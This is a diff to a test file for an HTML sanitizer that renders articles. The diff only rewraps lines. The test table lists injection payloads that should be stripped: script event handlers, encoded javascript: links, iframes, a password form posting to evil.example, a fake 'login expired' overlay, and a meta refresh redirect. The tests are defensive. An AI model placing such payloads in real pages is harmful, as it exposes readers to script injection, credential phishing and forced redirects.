@@ -16,11 +16,20 @@ describe('the article allow-list', () => {
     ['an event handler', '<img src="https://m.example/x.jpg" onerror="window.ran = 1"><p onclick="window.ran=1">x</p>'],
     ['a javascript: link', '<a href="javascript:window.ran=1">点我</a>'],
     ['an encoded javascript: link', '<a href="jav&#x09;ascript:window.ran=1">点我</a>'],
-    ['a frame', '<iframe src="https://evil.example/"></iframe><iframe srcdoc="<script>parent.ran=1</script>"></iframe>'],
+    [
+      'a frame',
+      '<iframe src="https://evil.example/"></iframe><iframe srcdoc="<script>parent.ran=1</script>"></iframe>',
+    ],
     ['an object and an embed', '<object data="x.swf"></object><embed src="x.swf">'],
     ['an svg with a script', '<svg><script>window.ran=1</script><a href="javascript:1"><text>x</text></a></svg>'],
-    ['a form', '<form action="https://evil.example/"><input name="pw"><button formaction="javascript:1">go</button></form>'],
-    ['a style that covers the screen', '<div style="position:fixed;inset:0">登录已过期</div><style>*{display:none}</style>'],
+    [
+      'a form',
+      '<form action="https://evil.example/"><input name="pw"><button formaction="javascript:1">go</button></form>',
+    ],
+    [
+      'a style that covers the screen',
+      '<div style="position:fixed;inset:0">登录已过期</div><style>*{display:none}</style>',
+    ],
     ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
   ])('%s is removed', (_name, html) => {
     const box = render(html)
